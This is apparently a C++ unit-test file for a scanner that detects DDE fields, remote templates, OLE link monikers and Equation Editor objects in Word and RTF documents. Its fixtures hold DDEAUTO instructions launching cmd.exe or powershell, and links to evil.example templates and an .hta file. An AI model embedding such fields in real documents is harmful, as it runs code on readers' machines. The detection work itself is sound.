// What a document runs or fetches without macros: DDE and fetching fields
// (binary Word, Word packages, RTF), external relationships, OLE link
// monikers and Equation Editor objects, on small built inputs and on the
// corpus.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <map>
#include <set>
#include <string>
#include <vector>

#include "base/limits.h"
#include "container/rtf.h"
#include "container/zip.h"
#include "links/links.h"
#include "storage/cfb.h"
#include "support/cfb_builder.h"
#include "support/links_builder.h"
#include "support/zip_writer.h"

namespace {

namespace fs = std::filesystem;
using linkfix::Bytes;
using linkfix::Piece;
using linkfix::U16;

// Both overloads only borrow memory, so the vector or string must outlive every scan that reads
// the view; the string form reinterprets chars as bytes so XML and RTF text reach the same byte
// readers without a copy.
ByteView View(const Bytes& b) { return ByteView{b.data(), b.size()}; }
ByteView View(const std::string& s) { return ByteView{reinterpret_cast<const uint8_t*>(s.data()), s.size()}; }

// "WORD target" per finding, in order.
std::vector<std::string> Said(const LinkScan& s) {
    std::vector<std::string> out;
    // Kind word and target are joined by one space even when the target is empty, so the bare
    // "DDEAUTO" instruction comes out as "DDEAUTO " with a trailing space, as the first test
    // expects.
    for (const ExternalLink& l : s.Links) out.push_back(std::string(LinkKindWord(l.Kind)) + " " + l.Target);
    return out;
}

// The default flags make the reader use the table stream passed third; TheFibChoosesTheTableStream
// shows that flags 0x0000 make it read the stream passed second instead.
LinkScan WordFields(const std::vector<Piece>& pieces, uint16_t flags = 0x0200) {
    const linkfix::WordStreams w = linkfix::Word(pieces, flags);
    LinkScan s;
    // "WordDocument" becomes the prefix of each Where, giving strings such as "WordDocument cp 3".
    FindWordBinaryFields(View(w.WordDocument), ByteView{}, View(w.Table), "WordDocument", &s);
    return s;
}

// ---- Field instructions --------------------------------------------------------

TEST(LinkFields, InstructionsAreClassifiedByKeywordAndTarget) {
    // An empty Expected means the instruction must yield no finding at all; otherwise exactly one
    // finding whose Said form matches.
    struct Case {
        const char* Instruction;
        const char* Expected;  // "" when nothing is reported
    };
    // Ends are trimmed, a lowercase or quoted keyword is reported as upper-case DDEAUTO, and a
    // leading UTF-8 no-break space counts as whitespace. DDE targets keep their doubled
    // backslashes, while quoted include and link paths lose their quotes and have doubled
    // backslashes collapsed ("\\\\srv" becomes "\\srv"). Local paths for LINK and INCLUDEPICTURE,
    // a HYPERLINK to a \l bookmark, and a keyword only as a prefix (DDEAUTOX) are not reported.
    const Case cases[] = {
        {R"( DDEAUTO c:\\Windows\\System32\\cmd.exe "/k calc.exe" )",
         R"(DDEAUTO c:\\Windows\\System32\\cmd.exe "/k calc.exe")"},
        {R"(ddeauto "c:\\x.exe" "a")", R"(DDEAUTO "c:\\x.exe" "a")"},
        {R"("DDEAUTO" cmd "/c calc")", R"(DDEAUTO cmd "/c calc")"},
        {R"(DDE Excel "C:\\a.xls" "R1C1")", R"(DDE Excel "C:\\a.xls" "R1C1")"},
        {"DDEAUTO", "DDEAUTO "},
        {"\xC2\xA0 DDE \"x\"", "DDE \"x\""},
        {R"(INCLUDEPICTURE "http://evil.example/p.png" \d)", "include field http://evil.example/p.png"},
        {R"(INCLUDETEXT "\\\\srv\\share\\a.docx")", R"(include field \\srv\share\a.docx)"},
        {R"(IMPORT file:///c:/x.wmf)", "include field file:///c:/x.wmf"},
        {R"(LINK Excel.Sheet.8 "\\\\host\\s\\b.xls" "Sheet1")", R"(link field \\host\s\b.xls)"},
        {R"(LINK Excel.Sheet.8 "C:\\b.xls" "Sheet1")", ""},
        {R"(HYPERLINK "https://example.org/a")", "hyperlink field https://example.org/a"},
        // Near misses: nothing that runs or fetches from outside.
        {R"(HYPERLINK \l "_Toc123")", ""},
        {R"(INCLUDEPICTURE "C:\\pics\\a.png")", ""},
        {"DDEAUTOX cmd", ""},
        {"PAGE \\* MERGEFORMAT", ""},
        {"TOC \\o \"1-3\"", ""},
        {"", ""},
        {"   ", ""},
    };
    for (const Case& c : cases) {
        LinkScan s;
        ClassifyFieldInstruction(c.Instruction, "here", &s);
        const std::vector<std::string> said = Said(s);
        if (*c.Expected == '\0') {
            EXPECT_TRUE(said.empty()) << c.Instruction;
        } else {
            // ASSERT rather than EXPECT, so said[0] and Links[0] are never read when the count is
            // wrong.
            ASSERT_EQ(said.size(), 1u) << c.Instruction;
            EXPECT_EQ(said[0], c.Expected);
            // The Where text passed in is stored on the finding unchanged.
            EXPECT_EQ(s.Links[0].Where, "here");
        }
    }
}

// What Word would run stays visible: the whole instruction is the detail.
TEST(LinkFields, DetailKeepsTheWholeInstruction) {
    LinkScan s;
    ClassifyFieldInstruction(R"(  DDEAUTO  cmd  "/c calc"  )", "w", &s);
    ASSERT_EQ(s.Links.size(), 1u);
    // Only the outer whitespace is trimmed; the doubled spaces between words survive in both
    // Detail and Target.
    EXPECT_EQ(s.Links[0].Detail, R"(DDEAUTO  cmd  "/c calc")");
    EXPECT_EQ(s.Links[0].Target, R"(cmd  "/c calc")");
}

TEST(LinkFields, EveryKindHasAWordAndADescription) {
    std::set<std::string> words;
    // Walks every value from zero through FileMoniker, which relies on the kinds being numbered
    // contiguously with FileMoniker last; a kind numbered after it would escape this check.
    for (uint8_t k = 0; k <= static_cast<uint8_t>(LinkKind::FileMoniker); ++k) {
        const LinkKind kind = static_cast<LinkKind>(k);
        EXPECT_STRNE(LinkKindWord(kind), "");
        EXPECT_STRNE(LinkKindDescription(kind), "");
        // insert reports false on a repeat, so every kind word must be unique, since Said and the
        // corpus test both key findings by that word.
        EXPECT_TRUE(words.insert(LinkKindWord(kind)).second) << LinkKindWord(kind);
    }
    // Only these two kinds are checked for the identifier in their descriptions.
    EXPECT_NE(std::string(LinkKindDescription(LinkKind::UrlMoniker)).find("CVE-2017-0199"), std::string::npos);
    EXPECT_NE(std::string(LinkKindDescription(LinkKind::OleObjectLink)).find("CVE-2017-0199"), std::string::npos);
}

// ---- Binary Word documents -------------------------------------------------------

TEST(LinkWordBinary, FieldsAreReadThroughThePieceTable) {
    struct Case {
        const char* Name;
        std::vector<Piece> Pieces;
        std::vector<std::string> Expected;
    };
    // 0x13 opens a field, 0x14 separates its instruction from its result and 0x15 closes it, as
    // the cases below show by leaving each one out in turn.
    const std::u16string dde = u"\x13 DDEAUTO c:\\\\Windows\\\\System32\\\\cmd.exe \"/k calc.exe\" \x14\x15";
    // The bool on each piece picks its encoding: true is the 8-bit form and false UTF-16, per the
    // first two case names. The é of the UTF-16 piece comes out as UTF-8 C3 A9, a nested QUOTE's
    // result "cmd" is spliced into the outer instruction, and a field's own result ("link") is
    // never part of any instruction.
    const std::vector<Case> cases = {
        {"8-bit", {{u"Hello " + dde + u" world", true}}, {R"(DDEAUTO c:\\Windows\\System32\\cmd.exe "/k calc.exe")"}},
        {"UTF-16", {{u"Hello " + dde, false}}, {R"(DDEAUTO c:\\Windows\\System32\\cmd.exe "/k calc.exe")"}},
        {"one field over two pieces of both kinds",
         {{u"x\x13 DD", true}, {u"E cmd.exe \u00e9\x15", false}},
         {"DDE cmd.exe \xC3\xA9"}},
        {"a nested field's result is part of the instruction",
         {{u"\x13" u"DDEAUTO \x13QUOTE 99 109 100\x14" u"cmd\x15 /c calc\x14\x15", true}},
         {"DDEAUTO cmd /c calc"}},
        {"fields in sequence, the second in the result of none",
         {{u"\x13HYPERLINK \"http://a.example/\"\x14link\x15 and \x13INCLUDETEXT \"http://b.example/x\"\x15", true}},
         {"hyperlink field http://a.example/", "include field http://b.example/x"}},
        {"field without its end is still classified", {{u"text \x13" u"DDE cmd", true}}, {"DDE cmd"}},
        {"DDE words in ordinary text", {{u"Use DDEAUTO c:\\\\cmd.exe here; \x14 stray \x15 marks", true}}, {}},
        {"an ordinary field", {{u"\x13 PAGE \x14" u"3\x15", true}}, {}},
    };
    for (const Case& c : cases) {
        const LinkScan s = WordFields(c.Pieces);
        EXPECT_EQ(Said(s), c.Expected) << c.Name;
        // Every case here, the unterminated field included, must read without raising any problem
        // flag.
        EXPECT_EQ(s.Problems, 0u) << c.Name;
    }
}

TEST(LinkWordBinary, WhereNamesTheFieldsCharacterPosition) {
    // "abc" fills character positions 0 to 2, so the field's opening mark sits at cp 3.
    const LinkScan s = WordFields({{u"abc\x13" u"DDE x\x15", true}});
    ASSERT_EQ(s.Links.size(), 1u);
    EXPECT_EQ(s.Links[0].Where, "WordDocument cp 3");
}

TEST(LinkWordBinary, TheFibChoosesTheTableStream) {
    const linkfix::WordStreams w = linkfix::Word({{u"\x13" u"DDE x\x15", true}}, 0x0000);  // 0Table
    LinkScan in0, in1;
    // The stream passed second is the one the 0x0000 flags select.
    FindWordBinaryFields(View(w.WordDocument), View(w.Table), ByteView{}, "w", &in0);
    EXPECT_EQ(in0.Links.size(), 1u);
    // The same table passed third is ignored rather than used as a fallback, and the scan reports
    // exactly kLinkTableMissing.
    FindWordBinaryFields(View(w.WordDocument), ByteView{}, View(w.Table), "w", &in1);
    EXPECT_TRUE(in1.Links.empty());
    EXPECT_EQ(in1.Problems, uint32_t{kLinkTableMissing});
}

TEST(LinkWordBinary, UnreadableTextIsSaid) {
    // These flags stop the reader before any text, so no field is found and exactly
    // kLinkWordEncrypted is reported.
    const linkfix::WordStreams encrypted = linkfix::Word({{u"\x13" u"DDE x\x15", true}}, 0x0300);
    LinkScan s;
    FindWordBinaryFields(View(encrypted.WordDocument), ByteView{}, View(encrypted.Table), "w", &s);
    EXPECT_TRUE(s.Links.empty());
    EXPECT_EQ(s.Problems, uint32_t{kLinkWordEncrypted});

    LinkScan notFib;
    // 600 bytes of 'A', given as all three streams, fail the header check and report only
    // kLinkWordNotFib.
    const Bytes junk(600, 0x41);
    FindWordBinaryFields(View(junk), View(junk), View(junk), "w", &notFib);
    EXPECT_EQ(notFib.Problems, uint32_t{kLinkWordNotFib});

    linkfix::WordStreams cut = linkfix::Word({{u"\x13" u"DDE x\x15", true}});
    for (int i = 0; i < 3; ++i) cut.Table.pop_back();  // the Clx runs past its stream
    LinkScan noTable;
    FindWordBinaryFields(View(cut.WordDocument), ByteView{}, View(cut.Table), "w", &noTable);
    EXPECT_EQ(noTable.Problems, uint32_t{kLinkWordNoPieceTable});
}

// The two header bytes and the two 32-bit values at 0x18 and 0x1C mark the text as running from
// 0x100 to 0x100 plus its length; the text is then read as one run with no piece table.
TEST(LinkWordBinary, Word95TextIsReadAsOneRun) {
    Bytes wd(0x100, 0);
    wd[0] = 0xDC;
    wd[1] = 0xA5;
    const std::string text = "Dear \x13 DDEAUTO cmd \"/c calc\" \x14\x15 reader";
    linkfix::Set32(wd, 0x18, 0x100);
    linkfix::Set32(wd, 0x1C, static_cast<uint32_t>(0x100 + text.size()));
    linkfix::Append(wd, text);
    LinkScan s;
    FindWordBinaryFields(View(wd), ByteView{}, ByteView{}, "WordDocument", &s);
    EXPECT_EQ(Said(s), std::vector<std::string>{R"(DDEAUTO cmd "/c calc")"});
    // kLinkWord95 is raised even when the read succeeds, so it records the format rather than a
    // failure.
    EXPECT_EQ(s.Problems, uint32_t{kLinkWord95});
    linkfix::Set32(wd, 0x1C, 0x7FFFFFFF);  // fcMac past the stream
    LinkScan past;
    FindWordBinaryFields(View(wd), ByteView{}, ByteView{}, "WordDocument", &past);
    EXPECT_TRUE(past.Links.empty());
    // With fcMac far past the stream, the run is refused whole: no finding, and both flags
    // together.
    EXPECT_EQ(past.Problems, uint32_t{kLinkWord95 | kLinkWordNoPieceTable});
}

// Pieces that all claim the whole stream would make the walk repeat it once
// per piece; the walk stops at the stream's size and says so.
TEST(LinkWordBinary, PiecesCannotRepeatTheText) {
    // 4000 'a', the opening mark, "DDE x" and the closing mark make 4007 characters, the step used
    // for the boundaries below.
    linkfix::WordStreams w = linkfix::Word({{std::u16string(4000, u'a') + u"\x13" u"DDE x\x15", true}});
    // 100,000 pieces, each the whole text.
    Bytes plc;
    const uint32_t pieces = 100000;
    const uint32_t fc = (linkfix::kTextStart * 2) | 0x40000000u;
    // A piece table of N pieces holds N+1 character-position boundaries, here 0, 4007, 8014 and so
    // on up to 100,000 × 4007.
    for (uint32_t i = 0; i <= pieces; ++i) linkfix::Put32(plc, i * 4007);
    // Each 8-byte descriptor is a 16-bit value, the 32-bit fc and another 16-bit value; all share
    // one fc, so every piece points at the same start in the stream.
    for (uint32_t i = 0; i < pieces; ++i) {
        linkfix::Put16(plc, 0);
        linkfix::Put32(plc, fc);
        linkfix::Put16(plc, 0);
    }
    // Brace initialisation gives a one-byte vector holding 2, which precedes the 32-bit size and
    // the piece table itself.
    Bytes table{2};
    linkfix::Put32(table, static_cast<uint32_t>(plc.size()));
    table.insert(table.end(), plc.begin(), plc.end());
    // 32+2+28+2+88+2 = 154; pair 33 of the 8-byte entries after it starts at 154 + 264 = 418. The
    // test writes offset 0 at 418 and the table's size at 422, so the reader takes the piece table
    // from this substitute stream.
    const size_t blob = 32 + 2 + 28 + 2 + 88 + 2;
    linkfix::Set32(w.WordDocument, blob + 33 * 8, 0);
    linkfix::Set32(w.WordDocument, blob + 33 * 8 + 4, static_cast<uint32_t>(table.size()));
    LinkScan s;
    FindWordBinaryFields(View(w.WordDocument), ByteView{}, View(table), "w", &s);
    EXPECT_NE(s.Limits & kLinkLimitTextWalk, 0u);
    // The one field is still reported exactly once, however many pieces repeat its text.
    EXPECT_EQ(s.Links.size(), 1u);
}

TEST(LinkWordBinary, DeepNestingAndLongInstructionsAreBounded) {
    std::u16string deep;
    // 1000 open fields with no close, then a DDE field deep inside, then 1000 closes, then a field
    // at top level.
    for (int i = 0; i < 1000; ++i) deep += u"\x13 QUOTE ";
    deep += u"\x13" u"DDE inner\x15";
    for (int i = 0; i < 1000; ++i) deep += u"\x15";
    deep += u"\x13" u"DDEAUTO after\x15";
    const LinkScan nested = WordFields({{deep, true}});
    EXPECT_NE(nested.Limits & kLinkLimitNesting, 0u);
    // The field after the deep ones is read again once they have closed.
    ASSERT_FALSE(nested.Links.empty());
    EXPECT_EQ(Said(nested).back(), "DDEAUTO after");

    // An instruction of about 200,000 characters is kept but shortened to exactly kLinkTextLimit
    // characters, with Cut set on the finding.
    const LinkScan longOne = WordFields({{u"\x13" u"DDEAUTO cmd " + std::u16string(200000, u'A') + u"\x15", true}});
    EXPECT_NE(longOne.Limits & kLinkLimitText, 0u);
    ASSERT_EQ(longOne.Links.size(), 1u);
    EXPECT_TRUE(longOne.Links[0].Cut);
    EXPECT_EQ(longOne.Links[0].Target.size(), size_t{kLinkTextLimit});
}

TEST(LinkWordBinary, FindingsStopAtTheLinkLimit) {
    std::u16string many;
    // kLinkLimit + 10 identical fields: the first kLinkLimit are kept, and the other 10 only add
    // to Dropped.
    for (uint32_t i = 0; i < kLinkLimit + 10; ++i) many += u"\x13" u"DDE x\x15";
    const LinkScan s = WordFields({{many, true}});
    EXPECT_EQ(s.Links.size(), size_t{kLinkLimit});
    EXPECT_EQ(s.Dropped, 10u);
    EXPECT_NE(s.Limits & kLinkLimitLinks, 0u);
}

// ---- Word packages -------------------------------------------------------------------

TEST(LinkDocx, ComplexAndSimpleFieldsAreRead) {
    // "DDEAUTO" in a w:t run is plain text and ignored. The complex field's instrText pieces "
    // DDE" and "AUTO …" join into one keyword, fldSimple's &quot; entities are decoded, a nested
    // QUOTE field's result "powershell" replaces it inside "DDE … -c x", and PAGE yields nothing.
    const std::string xml =
        R"(<?xml version="1.0"?><w:document xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main"><w:body><w:p>)"
        R"(<w:r><w:t>DDEAUTO in plain text</w:t></w:r>)"
        R"(<w:r><w:fldChar w:fldCharType="begin"/></w:r><w:r><w:instrText xml:space="preserve"> DDE</w:instrText></w:r>)"
        R"(<w:r><w:instrText>AUTO c:\\windows\\system32\\cmd.exe "/k calc"</w:instrText></w:r>)"
        R"(<w:r><w:fldChar w:fldCharType="separate"/></w:r><w:r><w:t>shown</w:t></w:r><w:r><w:fldChar w:fldCharType="end"/></w:r>)"
        R"(<w:fldSimple w:instr=" INCLUDEPICTURE &quot;http://x.example/a.png&quot; \d"><w:r><w:t>p</w:t></w:r></w:fldSimple>)"
        R"(<w:r><w:fldChar w:fldCharType="begin"/></w:r><w:r><w:instrText>DDE </w:instrText></w:r>)"
        R"(<w:r><w:fldChar w:fldCharType="begin"/></w:r><w:r><w:instrText>QUOTE 65</w:instrText></w:r>)"
        R"(<w:r><w:fldChar w:fldCharType="separate"/></w:r><w:r><w:t>powershell</w:t></w:r><w:r><w:fldChar w:fldCharType="end"/></w:r>)"
        R"(<w:r><w:instrText> -c x</w:instrText></w:r><w:r><w:fldChar w:fldCharType="end"/></w:r>)"
        R"(<w:r><w:fldChar w:fldCharType="begin"/></w:r><w:r><w:instrText>PAGE</w:instrText></w:r><w:r><w:fldChar w:fldCharType="end"/></w:r>)"
        R"(</w:p></w:body></w:document>)";
    LinkScan s;
    FindDocxFields(View(xml), "word/document.xml", &s);
    EXPECT_EQ(Said(s), (std::vector<std::string>{R"(DDEAUTO c:\\windows\\system32\\cmd.exe "/k calc")",
                                                 "include field http://x.example/a.png", "DDE powershell -c x"}));
    EXPECT_EQ(s.Problems, 0u);
    // Where begins with the part name and a byte offset into the XML.
    EXPECT_EQ(s.Links[0].Where.rfind("word/document.xml byte ", 0), 0u);
}

TEST(LinkDocx, MalformedXmlKeepsWhatCameBefore) {
    // The fldSimple is complete before the unclosed w:r, so its finding is kept while
    // kLinkXmlMalformed is raised.
    const std::string xml =
        R"(<w:document xmlns:w="x"><w:fldSimple w:instr="DDE cmd"/><w:p><w:r></w:p>)";
    LinkScan s;
    FindDocxFields(View(xml), "word/document.xml", &s);
    EXPECT_EQ(Said(s), std::vector<std::string>{"DDE cmd"});
    EXPECT_EQ(s.Problems, uint32_t{kLinkXmlMalformed});
}

TEST(LinkDocx, OnlyWordPartsWithFieldsAreRead) {
    // Document body, numbered headers and footnotes are read; styles, relationship parts and
    // spreadsheet parts are not.
    EXPECT_TRUE(IsWordFieldPart("word/document.xml"));
    EXPECT_TRUE(IsWordFieldPart("word/header2.xml"));
    EXPECT_TRUE(IsWordFieldPart("word/footnotes.xml"));
    EXPECT_FALSE(IsWordFieldPart("word/styles.xml"));
    EXPECT_FALSE(IsWordFieldPart("word/_rels/document.xml.rels"));
    EXPECT_FALSE(IsWordFieldPart("xl/worksheets/sheet1.xml"));
}

TEST(LinkRelationships, ExternalTargetsAreNamedByType) {
    // TargetMode is matched without regard to case (rId2 says "external"). Relationships without
    // it (rId9) or marked Internal (rId10) are skipped even with a file: target. An unknown type
    // (rId8) is reported as "other", and findings follow the XML's order.
    const std::string rels =
        R"(<?xml version="1.0" encoding="UTF-8"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)"
        R"(<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate" Target="http://evil.example/t.dotm" TargetMode="External"/>)"
        R"(<Relationship Id="rId2" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/oleObject" Target="mhtml:http://evil.example/x!x-usc:http://evil.example/x" TargetMode="external"/>)"
        R"(<Relationship Id="rId3" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/frame" Target="http://a.example/f.html" TargetMode="External"/>)"
        R"(<Relationship Id="rId4" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/image" Target="https://a.example/i.png" TargetMode="External"/>)"
        R"(<Relationship Id="rId5" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/hyperlink" Target="https://a.example/" TargetMode="External"/>)"
        R"(<Relationship Id="rId6" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/externalLinkPath" Target="file:///\\s\b.xlsx" TargetMode="External"/>)"
        R"(<Relationship Id="rId7" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/subDocument" Target="\\s\sub.docx" TargetMode="External"/>)"
        R"(<Relationship Id="rId8" Type="http://example.org/whatever" Target="http://o.example/" TargetMode="External"/>)"
        R"(<Relationship Id="rId9" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/image" Target="media/image1.png"/>)"
        R"(<Relationship Id="rId10" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate" Target="file:///C:/t.dotm" TargetMode="Internal"/>)"
        R"(</Relationships>)";
    LinkScan s;
    FindExternalRelationships(View(rels), "word/_rels/settings.xml.rels", &s);
    EXPECT_EQ(Said(s), (std::vector<std::string>{
                           "remote template http://evil.example/t.dotm",
                           "OLE object link mhtml:http://evil.example/x!x-usc:http://evil.example/x",
                           "frame http://a.example/f.html", "image https://a.example/i.png",
                           "hyperlink https://a.example/", R"(external link path file:///\\s\b.xlsx)",
                           R"(subdocument \\s\sub.docx)", "other http://o.example/"}));
    ASSERT_FALSE(s.Links.empty());
    // Where is the part name, " Id=" and the relationship's Id.
    EXPECT_EQ(s.Links[0].Where, "word/_rels/settings.xml.rels Id=rId1");
    // Detail carries the relationship type, so the full type URI is kept for the report.
    EXPECT_NE(s.Links[0].Detail.find("attachedTemplate"), std::string::npos);
}

TEST(LinkPackage, AWholePackageIsWalked) {
    const std::string rels =
        R"(<Relationships><Relationship Id="rId1" Type="x/attachedTemplate" Target="https://t.example/a.dotm" TargetMode="External"/></Relationships>)";
    const std::string doc = R"(<w:document xmlns:w="w"><w:fldSimple w:instr="DDEAUTO cmd"/></w:document>)";
    // Entries mix deflated (8) and stored (0) data, so both are read. styles.xml carries the same
    // DDEAUTO field but is skipped by IsWordFieldPart, and a bare "x/attachedTemplate" type is
    // still taken as a remote template.
    const zipfix::Built zip = zipfix::Write({{"[Content_Types].xml", zipfix::Bytes("<Types/>"), 8},
                                             {"word/_rels/settings.xml.rels", zipfix::Bytes(rels), 8},
                                             {"word/document.xml", zipfix::Bytes(doc), 0},
                                             {"word/styles.xml", zipfix::Bytes(doc), 8}});
    LinkScan s;
    ASSERT_TRUE(ScanPackageLinks(View(zip.Bytes), "a.docx", &s));
    EXPECT_EQ(Said(s), (std::vector<std::string>{"remote template https://t.example/a.dotm", "DDEAUTO cmd"}));
    // In a package, Where is the file name, a colon and the part's path.
    EXPECT_EQ(s.Links[1].Where.rfind("a.docx:word/document.xml", 0), 0u);
}

// What a link's target is, for the report's type field.
TEST(LinkTargets, EachTargetHasItsType) {
    struct Case {
        LinkKind Kind;
        const char* Target;
        IndicatorType Type;
    };
    const Case cases[] = {
        {LinkKind::RemoteTemplate, "https://t.example/a.dotm", IndicatorType::Url},
        {LinkKind::IncludeField, " \"http://x.example/a.png\"", IndicatorType::Url},
        {LinkKind::OleObjectLink, "mhtml:http://x.example/!x", IndicatorType::Url},
        {LinkKind::Frame, "\\\\10.0.0.7\\share\\f.html", IndicatorType::File},
        {LinkKind::LinkField, "C:\\docs\\a.xlsx", IndicatorType::File},
        {LinkKind::ExternalLinkPath, "file:///C:/a.xlsx", IndicatorType::File},
        {LinkKind::SubDocument, "sub/part.docx", IndicatorType::File},
        {LinkKind::FileMoniker, "..\\up.doc", IndicatorType::File},
        {LinkKind::UrlMoniker, "x.example/no-scheme", IndicatorType::Url},
        {LinkKind::DdeAuto, "c:\\windows\\system32\\cmd.exe /k calc", IndicatorType::Command},
        {LinkKind::Dde, "https://looks.like/a/url", IndicatorType::Command},
    };
    for (const Case& c : cases) EXPECT_EQ(LinkTargetType(c.Kind, c.Target), c.Type) << c.Target;
}

// ---- RTF --------------------------------------------------------------------------------

TEST(LinkRtf, FieldInstructionsAndTemplatesAreRead) {
    struct Case {
        const char* Name;
        std::string Rtf;
        std::vector<std::string> Expected;
    };
    const std::vector<Case> cases = {
        {"plain", R"({\rtf1{\field{\*\fldinst DDEAUTO c:\\\\windows\\\\cmd.exe "/c calc"}{\fldrslt x}}})",
         {R"(DDEAUTO c:\\windows\\cmd.exe "/c calc")"}},
        {"split by formatting groups",
         R"({\rtf1{\field{\*\fldinst {\rtlch\fcs1 \af0 DDE}{\insrsid1 AUTO} cmd.exe}{\fldrslt }}})", {"DDEAUTO cmd.exe"}},
        {"hex and unicode escapes", R"({\rtf1{\field{\*\fldinst \'44\'44E\u65?UTO c\uc0\u58 x}}})",
         {"DDEAUTO c:x"}},
        {"ignorable groups inside", R"({\rtf1{\field{\*\fldinst {\*\datafield 444445}HYPERLINK "http://h.example/"}}})",
         {"hyperlink field http://h.example/"}},
        {"nested field's result",
         R"({\rtf1{\field{\*\fldinst DDEAUTO {\field{\*\fldinst QUOTE 99}{\fldrslt cmd}} /c x}{\fldrslt }}})",
         {"DDEAUTO cmd /c x"}},
        {"remote template", R"({\rtf1{\*\template http://evil.example/t.dot}hello})",
         {"remote template http://evil.example/t.dot"}},
        {"template split by an escape", R"({\rtf1{\*\template \\\\\'73rv\\t.dot}})", {R"(remote template \\srv\t.dot)"}},
        {"local template", R"({\rtf1{\*\template C:\\Users\\a\\Normal.dotm}})", {}},
        {"template of a long address", "{\\rtf1{\\*\\template http://l.example/" + std::string(5000, 'a') + "}}",
         {"remote template http://l.example/" + std::string(kLinkTextLimit - 17, 'a')}},
        {"DDE words in text", R"({\rtf1 DDEAUTO c:\\\\cmd.exe {\b bold}})", {}},
        {"result text alone", R"({\rtf1{\field{\*\fldinst PAGE}{\fldrslt DDEAUTO cmd}}})", {}},
        {"bin data with braces skipped", "{\\rtf1{\\field{\\*\\fldinst DDE \\bin3 }{x cmd}}}", {"DDE cmd"}},
        {"unterminated", R"({\rtf1{\field{\*\fldinst DDEAUTO cmd)", {"DDEAUTO cmd"}},
    };
    for (const Case& c : cases) {
        LinkScan s;
        FindRtfFieldsAndTemplates(View(c.Rtf), "doc.rtf", &s, nullptr);
        EXPECT_EQ(Said(s), c.Expected) << c.Name;
    }
}

// The data is hex-encoded into an \objdata group placed after the given control words inside one
// \object group.
std::string RtfObject(const std::string& words, const Bytes& data) {
    return "{\\rtf1{\\object" + words + "{\\*\\objdata " + linkfix::HexText(data) + "}}}";
}

// The root is entry 0 and each stream becomes a child of it, linked as siblings in the given
// order.
cfbfix::Image StorageImage(const std::vector<std::pair<std::u16string, Bytes>>& streams, const uint8_t* rootClsid) {
    cfbfix::Plan plan;
    plan.Entries.push_back(cfbfix::Root());
    std::vector<uint32_t> kids;
    for (const auto& s : streams) {
        kids.push_back(static_cast<uint32_t>(plan.Entries.size()));
        plan.Entries.push_back(cfbfix::Stream(s.first, s.second));
    }
    cfbfix::ChainSiblings(plan, 0, kids);
    cfbfix::Image img = cfbfix::Build(plan);
    // A root CLSID is written into the 16 bytes at offset 0x50 of the root's directory entry once
    // the image is built; nullptr leaves it as the builder made it.
    if (rootClsid != nullptr) std::memcpy(img.Bytes.data() + cfbfix::EntryPos(img, 0) + 0x50, rootClsid, 16);
    return img;
}

TEST(LinkRtf, LinkedObjectsGiveTheirMoniker) {
    // A first argument of 1 makes the stream describe a link; the embedded case below with 0
    // yields nothing.
    const Bytes ole = linkfix::OleStream(1, linkfix::UrlMoniker("http://evil.example/x.hta"));
    const cfbfix::Image cfb = StorageImage({{u"\x01Ole", ole}}, nullptr);
    const std::string rtf =
        RtfObject("\\objautlink\\rsltpict{\\*\\objclass Word.Document.8}", linkfix::Ole1Embedded("OLE2Link", cfb.Bytes));
    LinkScan s;
    ASSERT_TRUE(ScanRtfLinks(View(rtf), "a.rtf", &s));
    EXPECT_EQ(Said(s), std::vector<std::string>{"URL moniker http://evil.example/x.hta"});
    // Detail names the stream the moniker came from and that it was the absolute source.
    EXPECT_EQ(s.Links[0].Detail, "\\1Ole absolute source moniker");
    // Where gives the object's offset in hex within the RTF.
    EXPECT_EQ(s.Links[0].Where.rfind("a.rtf object at 0x", 0), 0u);

    // The same moniker in data that is no compound file is found by its CLSID.
    const std::string bare = RtfObject("\\objlink", linkfix::Ole1Embedded("x", linkfix::UrlMoniker("http://b.example/")));
    LinkScan b;
    ScanRtfLinks(View(bare), "b.rtf", &b);
    EXPECT_EQ(Said(b), std::vector<std::string>{"URL moniker http://b.example/"});

    // A linked object whose source cannot be found is still said.
    const std::string empty = RtfObject("\\objautlink", linkfix::Ole1Embedded("x", Bytes(64, 0)));
    LinkScan e;
    ScanRtfLinks(View(empty), "e.rtf", &e);
    ASSERT_EQ(e.Links.size(), 1u);
    EXPECT_EQ(e.Links[0].Kind, LinkKind::OleObjectLink);
    EXPECT_TRUE(e.Links[0].Target.empty());

    // An embedded object with no link says nothing.
    const std::string plain = RtfObject("\\objemb{\\*\\objclass Package}", linkfix::Ole1Embedded("Package", Bytes(64, 7)));
    LinkScan p;
    ScanRtfLinks(View(plain), "p.rtf", &p);
    EXPECT_TRUE(p.Links.empty());
    EXPECT_TRUE(p.Equations.empty());
}

TEST(LinkRtf, EquationObjectsAreKnownByClassOrClsid) {
    // A 48-byte font name, past the 40 bytes that fit, so cases[0] must be flagged as an overflow
    // below.
    Bytes name(48, 'A');
    const Bytes native = linkfix::EquationNative({0x0A, 0x01}, name);
    struct Case {
        const char* Name;
        std::string Rtf;
        const char* Why;
    };
    // byClsid marks the root with the equation CLSID and holds the native stream; noClass has the
    // CLSID but only an unrelated Contents stream.
    const cfbfix::Image byClsid = StorageImage({{u"Equation Native", native}}, linkfix::kEquationClsid);
    const cfbfix::Image noClass = StorageImage({{u"Contents", Bytes(10, 1)}}, linkfix::kEquationClsid);
    // Why lists the clues found in a fixed order: CLSID, native stream, RTF class, OLE1 class. An
    // RTF class given in any case is reported in its canonical spelling "Equation.3".
    const std::vector<Case> cases = {
        {"class and stream",
         RtfObject("\\objemb{\\*\\objclass Equation.3}",
                   linkfix::Ole1Embedded("Equation.3", StorageImage({{u"Equation Native", native}}, nullptr).Bytes)),
         "Equation Native stream; RTF \\objclass Equation.3; OLE1 class Equation.3"},
        {"obfuscated class, CLSID kept",
         RtfObject("\\objemb{\\*\\objclass Eq}", linkfix::Ole1Embedded("x", byClsid.Bytes)),
